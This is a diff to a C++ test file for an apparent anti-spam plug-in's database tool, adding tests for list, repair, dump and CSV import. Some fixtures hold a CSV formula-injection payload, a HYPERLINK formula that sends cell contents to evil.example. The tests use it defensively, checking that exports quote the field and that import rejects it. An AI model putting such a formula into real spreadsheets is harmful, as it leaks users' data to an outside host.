@@ -14,6 +14,7 @@
 #include <cstring>
 #include <ctime>
 #include <random>
+#include <sstream>
 #include <string>
 #include <vector>
 
@@ -59,7 +60,7 @@ TEST_F(DbTool, ListShowsClassCountersTimesAndAddress) {
               "bad        0    1  " + local(kJan2007) + "  " + local(kJan2007) + "  alpha@example.com\n"
               "good       3    0  " + local(kJan2007 + 60) + "  " + local(kJan2007 + 30) + "  beta@example.com\n"
               "mixed      2    5  " + local(kJan2007 + 3600) + "  " + local(kJan2007 + 7200) + "  gamma@example.com\n"
-              "unused     0    0  " + local(kJan2007 + 5) + "  " + local(kJan2007 + 5) + "  semi;colon@example.com\n"
+              "unused     0    0  " + local(kJan2007 + 5) + "  " + local(kJan2007 + 5) + "  semi+colon@example.com\n"
               "4 of 4 records\n");
     EXPECT_EQ(run.errors, "");
 }
@@ -89,7 +90,7 @@ TEST_F(DbTool, FiltersPickClassesInTheExportForm) {
 TEST_F(DbTool, ADumpImportedIntoAnEmptyDatabaseGivesTheSameBytes) {
     // Backing up and restoring: every counter, time and byte comes back, also
     // in a zone with summer time, where the local times are an hour apart.
-    std::vector<Rec> records(kFour.begin(), kFour.begin() + 3);  // not the one with ";", which learning never writes
+    std::vector<Rec> records(kFour.begin(), kFour.begin() + 3);  // not the unused one
     records.push_back({"summer@example.com", 1, 1, 1184000000, 1184003600});  // July 2007
     records.push_back({"-list@example.com", 0, 2, kJan2007, kJan2007});      // exported as '-list@...
     // Apostrophes of their own, which the export marks too, so that these stay three records.
@@ -731,6 +732,162 @@ TEST_F(DbTool, RepairOfRandomlyDamagedCopiesKeepsEveryIntactRecordAndNoJunk) {
     EXPECT_LT(refusedHeaders, static_cast<std::size_t>(copies) / 4);
 }
 
+// What list shows of a damaged database is what the plug-in's check judges
+// and what its learning keeps: every listed record is found by a message
+// that names it (a bad-only one makes it spam), and a learn of every listed
+// address counts into those records, in place, and appends none.
+struct Listed {
+    std::string address;
+    std::uint32_t good, bad;
+};
+
+std::vector<Listed> listed_records(const std::string& listOutput) {
+    std::vector<Listed> records;
+    std::istringstream lines(text(listOutput));
+    std::string line;
+    std::getline(lines, line);  // the heading; the last line counts the records
+    while (std::getline(lines, line)) {
+        char kind[16];
+        unsigned good = 0, bad = 0;
+        if (contains(line, " of ") || std::sscanf(line.c_str(), "%15s %u %u", kind, &good, &bad) != 3) continue;
+        records.push_back({line.substr(line.rfind("  ") + 2), good, bad});
+    }
+    return records;
+}
+
+TEST_F(DbTool, ListTheCheckAndLearningAgreeOnDamagedDatabases) {
+    std::vector<DamageCase> cases = damage_cases();
+    cases.insert(cases.begin(), {"bytes before and after the only record",
+                                 db_header(1) + "\x01\x02\x03" + db_record("spammer@bad.example", 0, 5, 100, 200) + "\x01\x02",
+                                 {},
+                                 ""});
+    for (const DamageCase& c : cases) {
+        if (c.bytes.size() < 41 || c.bytes[34] != 1 || contains(c.report.empty() ? "" : c.report.front(), "signature"))
+            continue;
+        SCOPED_TRACE(c.name);
+        test::reset_data_folder();
+        given(c.bytes);
+        const auto list = veltrap_db({"list"});
+        ASSERT_EQ(list.exitCode, kOk) << list.errors;
+        const std::vector<Listed> records = listed_records(list.output);
+        if (c.name == std::string("bytes before and after the only record")) {
+            ASSERT_EQ(records.size(), 1u) << list.output;
+            EXPECT_EQ(records[0].address, "spammer@bad.example");
+            EXPECT_EQ(records[0].bad, 5u);
+        }
+        std::string to;
+        for (const Listed& r : records) to += (to.empty() ? "" : ", ") + r.address;
+        // A database the plug-in's start-up refuses is never learned into.
+        bool learned = false;
+#if defined(_WIN32)
+        {
+            test::LoadedPlugin plugin;
+            ASSERT_TRUE(plugin.loaded());
+            learned = plugin.init() == 0;
+            if (learned) {
+                for (const Listed& r : records) {
+                    test::Headers message{{"To", r.address}};
+                    EXPECT_EQ(plugin.check(1, message.get(), nullptr), r.good == 0 && r.bad > 0 ? -1 : 0) << r.address;
+                }
+                plugin.learn(("To: " + to + "\r\n\r\n").c_str(), 1);
+            }
+            plugin.free();
+        }
+#else
+        learned = veltrap::db_bootstrap(db_path().c_str());
+        if (learned)
+            for (const Listed& r : records) veltrap::add_to_db(db_path().c_str(), r.address.data(), r.address.size(), 1, now());
+#endif
+        const std::vector<Listed> after = listed_records(veltrap_db({"list"}).output);
+        ASSERT_EQ(after.size(), records.size()) << "learning appended or lost a record";
+        for (std::size_t i = 0; i < records.size(); ++i) {
+            EXPECT_EQ(after[i].address, records[i].address);
+            EXPECT_EQ(after[i].good, records[i].good);
+            EXPECT_EQ(after[i].bad, records[i].bad + (learned ? 1 : 0)) << records[i].address;
+        }
+    }
+}
+
+// A record learning could not have written (an older import could store
+// one): verify names it, repair drops it, and the dump quotes its address as
+// CSV quotes a field that holds the separator, so that no cell of a line
+// begins like a formula.
+TEST_F(DbTool, ARecordLearningNeverWritesIsNamedDroppedAndQuoted) {
+    const std::string formula = "x;=HYPERLINK(\"http://evil.example/?\"&A1)@e";
+    const Rec alpha = kFour[0], odd = {formula, 0, 1, kJan2007, kJan2007};
+    const std::string bytes = given(db_of({alpha, odd}));
+    const auto verified = veltrap_db({"verify"});
+    EXPECT_EQ(verified.exitCode, kDamaged);
+    EXPECT_EQ(text(verified.output), db_path() + ": damaged\n"
+                                     "  1 record the plug-in never counts, whose address learning never writes "
+                                     "(repair drops it)\n"
+                                     "  at offset 76: the address " + formula + ", which learning never writes\n");
+
+    const auto dump = veltrap_db({"dump"});
+    EXPECT_EQ(dump.exitCode, kOk) << dump.errors;
+    const std::string quoted = "\"x;=HYPERLINK(\"\"http://evil.example/?\"\"&A1)@e\"";
+    EXPECT_EQ(text(dump.output), kHeading + "\n" + csv_line(alpha) + "\n" + quoted +
+                                     ";0;1;" + local(kJan2007) + ";" + local(kJan2007) + "\n");
+    // No cell of any line, split as CSV splits it, begins like a formula.
+    for (const std::string& line : {csv_line(alpha), quoted + ";0;1;" + local(kJan2007) + ";" + local(kJan2007)}) {
+        bool inQuotes = false, cellStart = true;
+        for (const char c : line) {
+            if (cellStart && !inQuotes) EXPECT_EQ(std::string("=+-@").find(c), std::string::npos) << line;
+            cellStart = false;
+            if (c == '"') inQuotes = !inQuotes;
+            else if (c == ';' && !inQuotes) cellStart = true;
+        }
+    }
+    // Read back, the quoted line names the address it stands for.
+    test::write_file(test::data_file("odd.csv"), kHeading + "\r\n" + quoted + ";0;1;" + local(kJan2007) + ";" +
+                                                     local(kJan2007) + "\r\n");
+    const auto imported = veltrap_db({"import", test::data_file("odd.csv")});
+    EXPECT_EQ(imported.exitCode, kBadImport);
+    EXPECT_TRUE(contains(imported.errors, "address \"" + formula + "\": is no address learning writes")) << imported.errors;
+
+    const auto repaired = veltrap_db({"repair"});
+    EXPECT_EQ(repaired.exitCode, kOk) << repaired.errors;
+    EXPECT_EQ(bytes_of(db_path()), db_of({alpha}));
+    EXPECT_EQ(bytes_of(bak_path()), bytes);
+}
+
+// What the tool prints and what it notes reach one stream in the order they
+// happen: the listing so far is out before a note follows it.
+TEST_F(DbTool, ANoteFollowsTheOutputBeforeIt) {
+    given(db_of(kFour));
+    const auto run = test::run_program(test::exe_folder() + kToolName,
+                                       {"--db", db_path(), "explain", test::data_file("no such message.eml")},
+                                       test::exe_folder(), test::ErrorStream::merged);
+    EXPECT_NE(run.exitCode, kOk);
+    const std::string said = text(run.output);
+    EXPECT_EQ(said.rfind("database " + db_path(), 0), 0u) << said;
+    EXPECT_NE(said.find("\nveltrap-db: "), std::string::npos) << said;
+}
+
+// The export's apostrophe is taken off only where it marks what follows it:
+// before anything else it is the address's own.
+TEST_F(DbTool, ImportTakesTheApostropheForTheTextMarkOnlyBeforeWhatItMarks) {
+    const struct {
+        const char* written;
+        const char* stored;
+    } cases[] = {
+        {"'plain@example.com", "'plain@example.com"},
+        {"'=x@example.com", "=x@example.com"},
+        {"'+x@example.com", "+x@example.com"},
+        {"''x@example.com", "'x@example.com"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.written);
+        test::reset_data_folder();
+        given(db_of({}));
+        const std::string csv = test::data_file("marks.csv");
+        test::write_file(csv, kHeading + "\r\n" + c.written + ";1;0;" + local(kJan2007) + ";" + local(kJan2007) + "\r\n");
+        const auto run = veltrap_db({"import", csv});
+        ASSERT_EQ(run.exitCode, kOk) << run.errors;
+        EXPECT_EQ(bytes_of(db_path()), db_of({{c.stored, 1, 0, kJan2007, kJan2007}}));
+    }
+}
+
 TEST_F(DbTool, ARepairedDatabaseIsReadByThePlugin) {
     given(db_header(3) + kTwo + db_record("gamma@example.com", 5, 6, 500, 600).substr(0, 7));
     const auto run = veltrap_db({"repair"});
@@ -760,7 +917,7 @@ TEST_F(DbTool, RemoveDropsExactlyTheNamedRecords) {
                                     ")\ndry run: " + db_path() + " is unchanged\n");
     expect_unchanged(old);
 
-    const auto run = veltrap_db({"remove", "beta@example.com", "semi;colon@example.com"});
+    const auto run = veltrap_db({"remove", "beta@example.com", "semi+colon@example.com"});
     EXPECT_EQ(run.exitCode, kOk) << run.errors;
     expect_rewritten(old, {kFour[0], kFour[2]});
     expect_plugin_reads({kFour[0], kFour[2]});
@@ -866,8 +1023,8 @@ TEST_F(DbTool, ImportNamesTheLineTheFieldAndWhyForALineThatIsNotAnExportLine) {
     const std::string csv = test::data_file("broken.csv");
     const std::string good = csv_line({"new@example.com", 1, 0, kJan2007, kJan2007});
     const std::string time = local(kJan2007);
-    const std::string kNeverLearned = "holds a byte that learning never writes (only letters, digits, "
-                                      "! # $ % & ' * + - / = ? ^ _ ` { | } ~, \".\" and \"@\" are learned)";
+    const std::string kNeverLearned = "is no address learning writes (only letters, digits, "
+                                      "! # $ % & ' * + - / = ? ^ _ ` { | } ~ and \".\", with one \"@\", are learned)";
     const struct {
         std::string line, said;
     } cases[] = {
@@ -892,13 +1049,14 @@ TEST_F(DbTool, ImportNamesTheLineTheFieldAndWhyForALineThatIsNotAnExportLine) {
         // its own, or a CSV reader would take for quotes: none is stored.
         {"new@example.com;=HYPERLINK(\"http://x.example/\");1;0;" + time + ";" + time,
          "address \"new@example.com;=HYPERLINK(\"http://x.example/\")\": " + kNeverLearned},
-        {"\"new@example.com\";1;0;" + time + ";" + time, "address \"\"new@example.com\"\": " + kNeverLearned},
+        {"\"new;old@example.com\";1;0;" + time + ";" + time, "address \"new;old@example.com\": " + kNeverLearned},
+        {"\"\"\"new@example.com\"\"\";1;0;" + time + ";" + time, "address \"\"new@example.com\"\": " + kNeverLearned},
         {"<new@example.com>;1;0;" + time + ";" + time, "address \"<new@example.com>\": " + kNeverLearned},
         {"new,old@example.com;1;0;" + time + ";" + time, "address \"new,old@example.com\": " + kNeverLearned},
         {"new(c)@[192.0.2.1];1;0;" + time + ";" + time, "address \"new(c)@[192.0.2.1]\": " + kNeverLearned},
         {std::string(256, 'a') + ";1;0;" + time + ";" + time,
          "address \"" + std::string(60, 'a') + "\": longer than the 255 bytes a record holds"},
-        {std::string(400, 'a'), "longer than any export line"},
+        {std::string(700, 'a'), "longer than any export line"},
     };
     for (const auto& c : cases) {
         test::write_file(csv, kHeading + "\r\n" + good + "\r\n" + c.line + "\r\n");
